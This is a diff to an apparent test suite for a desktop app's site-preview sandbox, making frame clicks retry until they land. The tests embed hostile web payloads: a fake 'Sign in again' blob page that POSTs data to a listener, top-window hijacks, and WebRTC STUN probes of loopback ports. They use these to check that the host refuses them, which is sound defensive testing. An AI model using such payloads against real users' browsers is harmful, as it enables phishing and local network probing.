@@ -92,11 +92,13 @@ describe('attacks on the app window', () => {
     ['a previewed site setting top.location to a blob page after one click in it', 'Cancelled a navigation to blob:https://preview.vercel.app/', async () => {
       const frame = await previewFrame(`<button id="go">go</button><script>
         document.getElementById('go').onclick = () => {
+          window.went = true;
           const fake = '<p>Sign in again</p><script>fetch("${listener.origin}/blob", { method: "POST", body: "x" })<\\/script>';
           top.location = URL.createObjectURL(new Blob([fake], { type: 'text/html' }));
         };
       </script>`);
-      await frame.click('#go');
+      // The host's refusal may take the frame down with the page it restores: then the click had landed.
+      await clickInFrameUntil(frame, '#go', () => frame.evaluate(() => (window as unknown as { went?: boolean }).went === true).catch(() => true));
     }],
     ['the main frame sent to about:blank', 'Cancelled a navigation to about:blank', async () => {
       await page.evaluate(() => { location.href = 'about:blank'; });
@@ -128,10 +130,7 @@ describe('attacks on the app window', () => {
     }],
   ];
 
-  // Now and then, when the host files run one after another, an attack's click in a cross-site frame
-  // starts no navigation at all and nothing is logged; the attack is then tried again. A guard that
-  // let one through fails every attempt.
-  it.each(attacks)('%s: refused, nothing sent, opened or added', { retry: 2 }, async (_name, refusal, attack) => {
+  it.each(attacks)('%s: refused, nothing sent, opened or added', async (_name, refusal, attack) => {
     const logged = host.warnings.length;
     await attack();
     // A refused attack has run once the host logs its refusal, however long a busy machine takes to
@@ -638,9 +637,10 @@ describe('WebRTC to this computer by any spelling', () => {
         connection.createOffer().then((offer) => connection.setLocalDescription(offer));
       };
     </script>`, 'allow-scripts allow-same-origin allow-forms allow-popups');
-    await frame.click('#go');
+    const handles = () => frame.evaluate(() => (window as unknown as { handles?: string[] }).handles);
     // The click is handed to the frame's own process: its handler may run after the click returns.
-    await vi.waitFor(async () => expect(await frame.evaluate(() => (window as unknown as { handles?: string[] }).handles)).toEqual(['none', 'none', 'none']));
+    await clickInFrameUntil(frame, '#go', async () => (await handles()) !== undefined);
+    expect(await handles()).toEqual(['none', 'none', 'none']);
     // The app's own STUN request, sent after the frame's attempts, would reach its listener after theirs.
     const heard = app.received.length;
     await page.evaluate(reachLoopbackByIce, { udp: app.udp, tcp: app.tcp });
@@ -694,8 +694,7 @@ describe('WebRTC to this computer by any spelling', () => {
     expect(ice.received).toEqual([]);
   });
 
-  // The frame's clicks go through the host's pop-up handling, whose timing varies from run to run.
-  it('leaves no pop-up reachable by name however the site changes a link or a form as it is followed', { retry: 2 }, async () => {
+  it('leaves no pop-up reachable by name however the site changes a link or a form as it is followed', async () => {
     const stun = `stun:0.0.0.0:${ice.udp}`;
     const run = `javascript:void (() => { const c = new RTCPeerConnection({ iceServers: [{ urls: '${stun}' }] }); c.createDataChannel('probe'); c.createOffer().then((o) => c.setLocalDescription(o)); })()`;
     // Each link or form is aimed at its own frame when it is followed; the site's own handler, running
@@ -748,12 +747,14 @@ describe('WebRTC to this computer by any spelling', () => {
           setTimeout(() => aim('cw4'), 0);
         });
       </script>`, 'allow-scripts allow-same-origin allow-forms allow-popups');
-    await frame.click('#own');
-    await frame.click('#base');
-    await frame.click('#links div', { position: { x: 50, y: 20 } });
+    const aims = () => frame.evaluate(() => (window as unknown as { aims: number }).aims);
+    // Each click that aims is pressed until its handler has aimed its seven times; the blob link aims nothing.
+    await clickInFrameUntil(frame, '#own', async () => (await aims()) >= 7, { timeout: 15_000, interval: 500 });
+    await clickInFrameUntil(frame, '#base', async () => (await aims()) >= 14, { timeout: 15_000, interval: 500 });
+    await clickInFrameUntil(frame, '#links div', async () => (await aims()) >= 21, { timeout: 15_000, interval: 500, position: { x: 50, y: 20 } });
     await frame.click('#blob');
-    await frame.click('#send');
-    await vi.waitFor(async () => expect(await frame.evaluate(() => (window as unknown as { aims: number }).aims)).toBe(28), { timeout: 15_000 });
+    await clickInFrameUntil(frame, '#send', async () => (await aims()) >= 28, { timeout: 15_000, interval: 500 });
+    expect(await aims()).toBe(28);
     // The app's own STUN request, sent after the frame's attempts, would reach its listener after theirs.
     const heard = app.received.length;
     await page.evaluate(reachLoopbackByIce, { udp: app.udp, tcp: app.tcp });
@@ -983,11 +984,10 @@ describe('a previewed site’s links to other windows', () => {
   it('still open at a web address, by name or not, unless the site handles them itself', async () => {
     const frame = await previewFrame(`<a id="named" href="https://github.com/korvane/named" target="docs" style="display: block; block-size: 40px">named</a>
       <a id="handled" href="https://github.com/korvane/handled" target="docs" style="display: block; block-size: 40px">handled</a>
-      <script>document.getElementById('handled').addEventListener('click', (event) => event.preventDefault());</script>`,
+      <script>document.getElementById('handled').addEventListener('click', (event) => { event.preventDefault(); window.handled = true; });</script>`,
     'allow-scripts allow-same-origin allow-forms allow-popups');
-    await frame.click('#handled');
-    await frame.click('#named');
-    await vi.waitFor(() => expect(host.opened()).toContain('https://github.com/korvane/named'), { timeout: 10_000 });
+    await clickInFrameUntil(frame, '#handled', () => frame.evaluate(() => (window as unknown as { handled?: boolean }).handled === true));
+    await clickInFrameUntil(frame, '#named', () => host.opened().includes('https://github.com/korvane/named'));
     expect(host.opened()).not.toContain('https://github.com/korvane/handled');
     // The name was the link's own again once the browser had acted.
     expect(await frame.evaluate(() => document.getElementById('named')?.getAttribute('target'))).toBe('docs');
